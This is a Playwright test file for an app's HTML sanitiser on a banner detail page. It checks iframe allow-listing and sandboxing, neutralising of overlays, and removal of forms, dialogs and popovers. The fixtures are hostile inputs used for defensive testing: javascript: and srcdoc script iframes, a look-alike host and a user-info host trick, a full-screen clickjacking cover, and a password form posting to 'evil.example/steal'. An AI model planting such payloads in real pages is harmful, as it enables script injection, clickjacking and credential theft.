// Service HTML on the banner detail page: what it may embed, and that nothing it draws can lie
// over the page's own controls.
import { expect, test, type TestPages } from './test_pages';

// Scripts for the player and its own origin; no top navigation, no popups, no forms.
const sandbox = 'allow-scripts allow-same-origin allow-presentation';

/** Opens the banner detail page on a record whose body is `description`. */
async function openDetail(testPages: TestPages, description: string) {
  // The title is what openDetail waits for, and the picture gives the page the gallery that later
  // tests tap.
  const record = { code: 'BN001', title: 'ข่าวพร้อมเนื้อหาจากบริการ', imageUrl: '/standin/img/banner-1.svg', createBy: 'ผู้เขียน', createDate: '20241201', description };
  // Set before any page is opened, so the detail page's read is already answered with this one
  // record.
  testPages.standin.override('m/Banner/main/', { body: { status: 'S', message: '', objectData: [record] } });
  await testPages.openBlocks();
  await testPages.open('detail BN001');
  await expect(testPages.top().getByRole('heading', { name: record.title })).toBeVisible();
  await testPages.settled();
  // Gives the box that holds the service's HTML; the tests search inside it, apart from the page's
  // own controls.
  return testPages.top().locator('.html-content');
}

test('only players of the listed video hosts stay, each sandboxed with no way to the app\'s page', async ({ testPages }) => {
  // `kept` is the address the frame must end up with, or null where the whole frame must go. Four
  // of the ten stay. In the with-user row the host is what follows the @, so the familiar name
  // before it counts for nothing.
  const frames: [id: string, src: string, kept: string | null][] = [
    ['youtube', 'https://www.youtube.com/embed/abc', 'https://www.youtube.com/embed/abc'],
    ['nocookie', 'https://www.youtube-nocookie.com/embed/abc?rel=0', 'https://www.youtube-nocookie.com/embed/abc?rel=0'],
    ['vimeo', 'https://player.vimeo.com/video/76979871', 'https://player.vimeo.com/video/76979871'],
    // Older embed codes leave the scheme out.
    ['no-scheme', '//www.youtube.com/embed/xyz', 'https://www.youtube.com/embed/xyz'],
    ['plain-http', 'http://www.youtube.com/embed/abc', null],
    ['other-host', 'https://ads.example.com/frame.html', null],
    ['look-alike', 'https://www.youtube.com.example.net/embed/abc', null],
    ['with-user', 'https://www.youtube.com@evil.example.net/embed/abc', null],
    ['relative', '/drovka-api/m/aboutus/read', null],
    ['script', 'javascript:alert(1)', null],
  ];
  // The frames arrive with a `sandbox` and an `allow` of their own, so the test shows that neither
  // is carried over. The last one has no address at all, only inline content.
  const html = await openDetail(
    testPages,
    `<p>วิดีโอ</p>` +
      frames.map(([id, src]) => `<iframe data-name="${id}" src="${src}" sandbox="allow-top-navigation allow-popups" allow="camera"></iframe>`).join('') +
      `<iframe data-name="inline" srcdoc="<script>parent.alert(1)</script>"></iframe>`,
  );
  await expect(html.getByText('วิดีโอ')).toBeVisible();
  // Attributes are read as they stand in the markup; the `src` property would give a resolved
  // address and hide whether the scheme was really written in.
  const left = await html.locator('iframe').evaluateAll((els) =>
    els.map((el) => ({
      id: el.getAttribute('data-name'),
      src: el.getAttribute('src'),
      sandbox: el.getAttribute('sandbox'),
      srcdoc: el.getAttribute('srcdoc'),
      allow: el.getAttribute('allow'),
    })),
  );
  // Compares the whole list in order, so an extra frame fails as surely as a missing one. The
  // no-scheme row must come out with https: put in front, and the inline frame has no place in the
  // expected list.
  expect(left).toEqual(frames.filter(([, , kept]) => kept !== null).map(([id, , kept]) => ({ id, src: kept, sandbox, srcdoc: null, allow: null })));
});

test('a fixed block in the HTML stays inside its box; the gallery, the link and the close button still take taps', async ({ testPages }) => {
  // The cover asks for the full screen and a z-index of 99999; if either took effect beyond the
  // box, it would lie over the controls tapped below.
  const html = await openDetail(
    testPages,
    `<p><a href="https://www.example.com/more">อ่านต่อ</a></p>` +
      `<div data-name="cover" style="position: fixed; inset: 0; z-index: 99999; background: rgba(200, 0, 0, 0.4); color: red">แถบโฆษณาเต็มจอ</div>` +
      `<div data-name="sticky" style="position: sticky; top: 0; z-index: 50">ติดหัว</div>`,
  );
  const top = testPages.top();
  const coverBlock = html.locator('[data-name="cover"]');
  await expect(coverBlock).toBeVisible();
  // The block keeps its colours, loses its position, and draws within the HTML's own box.
  expect(await coverBlock.evaluate((el) => [el.getAttribute('style'), getComputedStyle(el).position])).toEqual([
    'inset: 0px; z-index: 99999; background: rgba(200, 0, 0, 0.4); color: red;',
    'static',
  ]);
  // Top and bottom edges of the block are held against those of the HTML's box. The half pixel
  // allows for fractional layout sizes.
  const box = (await html.boundingBox())!;
  const cover = (await coverBlock.boundingBox())!;
  expect(cover.y).toBeGreaterThanOrEqual(box.y);
  expect(cover.y + cover.height).toBeLessThanOrEqual(box.y + box.height + 0.5);

  // A click goes through only if the element itself would receive it, so each press below also
  // proves that nothing lies on top.
  await html.getByRole('link', { name: 'อ่านต่อ' }).click();
  // The link's address must be handed on to be opened, exactly once; the detail page stays, as the
  // next steps use it.
  await expect.poll(() => testPages.opened()).toEqual(['https://www.example.com/more']);
  await top.locator('.gallery-main').click();
  await expect(testPages.page.locator('.image-viewer')).toBeVisible();
  // The viewer covers the page, so it has to be closed before the page's own close button can be
  // reached.
  await testPages.page.locator('.image-viewer').getByRole('button', { name: 'Close' }).click();
  await expect(testPages.page.locator('.image-viewer')).toHaveCount(0);
  await top.getByRole('button', { name: 'ปิด' }).click();
  // The page from which the detail was opened shows again, so the close button did its work.
  await expect(testPages.page.getByRole('heading', { name: 'blocks' })).toBeVisible();
});

test('the app\'s own class names and ids are dropped, and a form goes with its controls', async ({ testPages }) => {
  // "image-viewer" and "dialog-fail" are the app's own classes: fixed, full screen, above everything.
  const html = await openDetail(
    testPages,
    `<p>ก่อน</p><div data-name="borrowed" class="image-viewer dialog-fail" id="app">กล่องยืมคลาส</div>` +
      `<form action="https://evil.example/steal"><input name="password" placeholder="รหัสผ่าน"><select><option>ตัวเลือก</option></select>` +
      `<textarea>ข้อความ</textarea><button type="submit">ยืนยัน</button></form><p>หลัง</p>`,
  );
  // Found by its data attribute, because the class and id it came with are expected to be gone.
  const borrowed = html.locator('[data-name="borrowed"]');
  await expect(borrowed).toHaveText('กล่องยืมคลาส');
  // Covers every element in the box, not just the borrowed one: no class or id of any kind may be
  // left.
  expect(await html.locator('[class], [id]').count()).toBe(0);
  // The controls are checked along with the form, since removing only the form tag would leave a
  // password field standing on the page.
  await expect(html.locator('form, input, select, option, textarea, button')).toHaveCount(0);
  await expect(html.getByText('หลัง')).toBeVisible();
  // With its borrowed classes gone the block is laid out like ordinary text, so it must sit within
  // the box, give or take half a pixel.
  const box = (await html.boundingBox())!;
  const drawn = (await borrowed.boundingBox())!;
  expect(drawn.y).toBeGreaterThanOrEqual(box.y - 0.5);
  expect(drawn.y + drawn.height).toBeLessThanOrEqual(box.y + box.height + 0.5);
  // The page's own viewer still opens from the gallery.
  await testPages.top().locator('.gallery-main').click();
  // The locator must match a single element, so this would also fail if the block had kept the
  // viewer's class.
  await expect(testPages.page.locator('.image-viewer')).toBeVisible();
});

test('an open dialog and a popover are no sheets: their text stays in the article\'s flow, the page takes taps', async ({ testPages }) => {
  // The browser's own stylesheet lays an open dialog over the article, whatever inline style is dropped.
  const html = await openDetail(
    testPages,
    `<p>ก่อน</p><dialog open data-name="sheet" style="inset: 0; width: 100vw; height: 100vh"><p>แผ่นปิดบทความ</p></dialog>` +
      `<div popover="manual" data-name="pop">ข้อความป๊อปอัป</div><p><a href="https://www.example.com/more" popovertarget="pop">อ่านต่อ</a></p>`,
  );
  await expect(html.locator('dialog')).toHaveCount(0);
  await expect(html.locator('[popover], [popovertarget], [popovertargetaction]')).toHaveCount(0);
  const before = (await html.getByText('ก่อน').boundingBox())!;
  const sheet = (await html.getByText('แผ่นปิดบทความ').boundingBox())!;
  const link = (await html.getByRole('link', { name: 'อ่านต่อ' }).boundingBox())!;
  // In order, one under the other, none over another.
  expect(sheet.y).toBeGreaterThanOrEqual(before.y + before.height - 0.5);
  expect(link.y).toBeGreaterThanOrEqual(sheet.y + sheet.height - 0.5);
  await expect(html.getByText('ข้อความป๊อปอัป')).toBeVisible();
  await html.getByRole('link', { name: 'อ่านต่อ' }).click();
  await expect.poll(() => testPages.opened()).toEqual(['https://www.example.com/more']);
  await testPages.top().getByRole('button', { name: 'ปิด' }).click();
  await expect(testPages.page.getByRole('heading', { name: 'blocks' })).toBeVisible();
});
